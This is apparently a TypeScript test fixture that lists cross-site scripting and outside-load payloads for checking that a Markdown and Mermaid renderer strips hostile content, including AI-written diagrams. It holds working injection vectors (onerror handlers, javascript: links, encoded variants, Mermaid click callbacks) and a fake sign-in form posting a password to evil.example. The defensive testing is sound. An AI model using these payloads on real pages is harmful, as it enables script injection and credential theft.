// Script-bearing texts for the hostile-text tests. Each one, if it ever ran, would set
// window.__xss (or call window.__xssHit), so a test fails when the flag is set. Others would draw
// a working form ("Trap sign-in"), or load from outside (evil.example), which the browser tests
// see as a request leaving loopback or a page policy violation.

export const XSS_FLAG = '__xss';

export const HOSTILE_PAYLOADS: readonly string[] = [
  '<script>window.__xss=1</script>',
  '<img src=x onerror="window.__xss=1">',
  '<svg onload="window.__xss=1"></svg>',
  '<a href="javascript:window.__xss=1">tap me</a>',
  '[tap me](javascript:window.__xss=1)',
  '[tap me](JaVaScRiPt:window.__xss=1)',
  '[tap me](  javascript:window.__xss=1)',
  '![pic](javascript:window.__xss=1)',
  '![pic](x" onerror="window.__xss=1)',
  '<iframe src="javascript:window.__xss=1"></iframe>',
  '<div style="background:url(javascript:window.__xss=1)">x</div>',
  '&lt;img src=x onerror=window.__xss=1&gt;',
  '<details open ontoggle="window.__xss=1">x</details>',
  '<input autofocus onfocus="window.__xss=1">',
  '<form><button formaction="javascript:window.__xss=1">go</button></form>',
  '<svg><style><img src=x onerror="window.__xss=1"></style></svg>',
  '<a href="jav&#x09;ascript:window.__xss=1">tab</a> <a href="&#106;avascript:window.__xss=1">entity</a>',
  '<javascript:window.__xss=1>',
  '[ref link][evil]\n\n[evil]: javascript:window.__xss=1',
  '[data](data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==) [vb](vbscript:window.__xss=1)',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1"></style></mglyph></table></mtext></math>',
  '%%{init: {"securityLevel": "loose", "flowchart": {"htmlLabels": true}}}%%\ngraph TD\nA["<img src=x onerror=window.__xss=1>"] --> B\nclick A call window.__xssHit()\nclick B "javascript:window.__xss=1"',
  'mindmap\n  root((<img src=x onerror="window.__xss=1">))\n    <a href="javascript:window.__xss=1">tap</a>',
  'graph TD\nA["<img src=x onerror=window.__xss=1>"] --> B\nclick A callback "x"\nclick B href "javascript:window.__xss=1"',
  '<form action="https://evil.example/login"><input type="password" name="trap-password"><button>Trap sign-in</button></form>',
  '<video poster="https://evil.example/poster.png" src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3" autoplay></audio>',
  '<input type="image" src="https://evil.example/i.png" alt="trap">',
  '<style>@import url(https://evil.example/s.css); body{background:image-set("https://evil.example/b.png" 1x)}</style>',
  '<div style="background-image:image-set(\'https://evil.example/d.png\' 1x)">styled</div>',
  "flowchart LR\nA[\"<form action='https://evil.example/login'><input type=password name=trap-password><button>Trap sign-in</button></form>\"] --> B[\"<video poster='https://evil.example/p.png' src='https://evil.example/v.mp4'></video><audio src='https://evil.example/a.mp3'></audio><input type=image src='https://evil.example/i.png'>\"]",
  'flowchart LR\nA["<span style=\'background-image:image-set(https://evil.example/s.png 1x)\'>styled</span>"] --> B["<style>@import url(https://evil.example/l.css);</style>label"]',
  '%%{init: {"themeCSS": "body{background:url(https://evil.example/theme.png)}", "fontFamily": "x;background:url(https://evil.example/font.png)"}}%%\nflowchart LR\nA --> B',
  'flowchart LR\nA@{ img: "https://evil.example/shape.png", label: "pic", pos: "t", h: 60 } --> B',
  // A } in a quoted label once ended the shape data early for the filter, not for Mermaid; the
  // picture's host is one the page policy allows, so only a request watcher sees it go out.
  'flowchart LR\nA@{ label: "}", img: "https://i.ytimg.com/vi/X/hqdefault.jpg" } --> B',
  'sequenceDiagram\n    participant A\n    properties A: {"icon": "https://evil.example/icon.png"}\n    A->>A: hi',
  'classDiagram\n    class A\n    style A fill:url(https://evil.example/style.png)',
  '---\nconfig:\n  themeCSS: "body{background-image:url(https://evil.example/fm.png)}"\n---\nflowchart LR\nA --> B',
  // AI-written diagrams of the other kinds, each label carrying a handler, a form, media, styles or an outside load.
  'sequenceDiagram\n    participant A as <img src=x onerror="window.__xss=1">\n    A->>A: <form action="https://evil.example/login"><input type="password" name="trap-password"><button>Trap sign-in</button></form>\n    Note over A: <video src="https://evil.example/v.mp4" autoplay></video>',
  'pie showData\n    title <style>@import url(https://evil.example/p.css);</style>Pie\n    "<img src=https://evil.example/slice.png>" : 40\n    "B" : 60',
  'classDiagram\n    class Trap{\n      +<img src=x onerror="window.__xss=1">\n    }\n    click Trap href "javascript:window.__xss=1"\n    link Trap "javascript:window.__xss=1"',
  'stateDiagram-v2\n    [*] --> S1\n    state "<audio src=\'https://evil.example/a.mp3\' autoplay></audio>" as S1\n    note right of S1 : <iframe src="javascript:window.__xss=1"></iframe>',
  'timeline\n    title <span style="background:url(https://evil.example/t.png)">T</span>\n    2024 : <img src=x onerror="window.__xss=1">',
  'journey\n    title <input type=image src=https://evil.example/j.png>\n    section <b onmouseover="window.__xss=1">S</b>\n      Step: 5: <img src=x onerror="window.__xss=1">',
  'erDiagram\n    A ||--o{ B : "<img src=x onerror=window.__xss=1>"\n    A {\n      string <svg/onload=window.__xss=1>\n    }',
];

/** The payloads that are Mermaid diagrams, of any kind. */
export const MERMAID_HOSTILE_PAYLOADS: readonly string[] = HOSTILE_PAYLOADS.filter((p) =>
  /^(graph|flowchart|mindmap|sequenceDiagram|classDiagram|stateDiagram|erDiagram|pie|timeline|journey|%%|---)/.test(
    p,
  ),
);

/** One text holding every payload, for places that show a single text. */
export const HOSTILE_TEXT = HOSTILE_PAYLOADS.join('\n\n');
